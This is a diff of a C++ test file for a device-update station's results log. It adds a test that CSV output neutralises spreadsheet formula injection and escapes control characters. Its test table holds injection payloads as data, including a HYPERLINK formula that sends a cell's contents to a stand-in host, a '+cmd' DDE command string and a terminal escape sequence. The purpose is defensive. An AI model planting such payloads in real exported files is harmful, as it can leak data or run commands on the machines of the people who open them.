@@ -35,9 +35,11 @@ TEST(ResultsLog, CsvQuotesFieldsThatNeedItAndJsonLinesReadBack) {
     const RunRecord run = sampleRun();
     const std::string csv = csvLine(run);
     EXPECT_NE(
-        csv.find(",ttyUSB0,\"FT,7\"\"Q\",0403,6001,Lumbra,1.16,,,,,\"Error 44: \"\"wrong\"\"\nread-back\",44,5,5.250"),
+        csv.find(
+            ",ttyUSB0,\"FT,7\"\"Q\",0403,6001,Lumbra,1.16,,,,,\"Error 44: \"\"wrong\"\"\\x0Aread-back\",44,5,5.250"),
         std::string::npos)
         << csv;
+    EXPECT_EQ(csv.find('\n'), std::string::npos); // one line per run
     const std::string header = csvHeader();
     EXPECT_EQ(std::count(header.begin(), header.end(), ','), 15); // 16 fields
     EXPECT_EQ(std::count(csv.begin(), csv.end(), ','), 16);       // and the one quoted
@@ -49,6 +51,63 @@ TEST(ResultsLog, CsvQuotesFieldsThatNeedItAndJsonLinesReadBack) {
     EXPECT_EQ(jsonNumber(*json, "failureCode"), 44.0);
     EXPECT_EQ(jsonString(*json, "start"), isoTimestamp(run.start));
     EXPECT_EQ(jsonLine(run).find('\n'), std::string::npos);
+}
+
+// The fields of a CSV line, quotes undone; a field ends at a comma outside quotes.
+std::vector<std::string> csvFields(const std::string& line) {
+    std::vector<std::string> fields(1);
+    bool quoted = false;
+    for (size_t k = 0; k < line.size(); ++k) {
+        if (line[k] == '"' && quoted && k + 1 < line.size() && line[k + 1] == '"')
+            fields.back() += line[++k];
+        else if (line[k] == '"')
+            quoted = !quoted;
+        else if (line[k] == ',' && !quoted)
+            fields.emplace_back();
+        else
+            fields.back() += line[k];
+    }
+    return fields;
+}
+
+// A text from outside that a spreadsheet would take for a formula starts with a quote in
+// its field, in every field that holds one; control characters in it are escaped. The
+// station's own numbers and times are written as they are, a negative one too.
+TEST(ResultsLog, CsvFieldsFromOutsideNeverActInASpreadsheet) {
+    const struct {
+        const char* name;
+        std::string in;
+        std::string field;
+    } table[] = {
+        {"formula", "=HYPERLINK(\"http://x/?\"&A1,\"y\")", "'=HYPERLINK(\"http://x/?\"&A1,\"y\")"},
+        {"plus", "+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+        {"minus", "-2+3", "'-2+3"},
+        {"at", "@SUM(1)", "'@SUM(1)"},
+        {"tab", "\t=1", "'\\x09=1"},
+        {"carriage return", "\r=1", "'\\x0D=1"},
+        {"escape sequence", "FT\x1B[2J\xC2\x9B", "FT\\x1B[2J\\x9B"},
+        {"plain", "FT7Q1X", "FT7Q1X"},
+    };
+    for (const auto& row : table) {
+        SCOPED_TRACE(row.name);
+        RunRecord run = sampleRun();
+        run.port = run.usb.serialNumber = run.usb.vendorId = run.usb.productId = run.classBefore = run.versionBefore =
+            run.imageClass = run.imageVersion = run.classAfter = run.versionAfter = run.result = row.in;
+        run.failureCode = -1;
+        const std::vector<std::string> fields = csvFields(csvLine(run));
+        ASSERT_EQ(fields.size(), 16u) << csvLine(run);
+        EXPECT_EQ(fields[0], isoTimestamp(run.start));
+        EXPECT_EQ(fields[1], isoTimestamp(run.end));
+        for (size_t k = 2; k <= 12; ++k)
+            EXPECT_EQ(fields[k], row.field) << "field " << k;
+        EXPECT_EQ(fields[13], "-1");
+        EXPECT_EQ(fields[14], "5");
+        EXPECT_EQ(fields[15], "5.250");
+        // The JSON line keeps the text as it is: JSON escapes on its own and has no formulas.
+        const auto json = parseJson(jsonLine(run));
+        ASSERT_TRUE(json);
+        EXPECT_EQ(jsonString(*json, "serialNumber"), row.in);
+    }
 }
 
 TEST(StationWorker, RunsTheUpdaterWithThePassedOnOptions) {
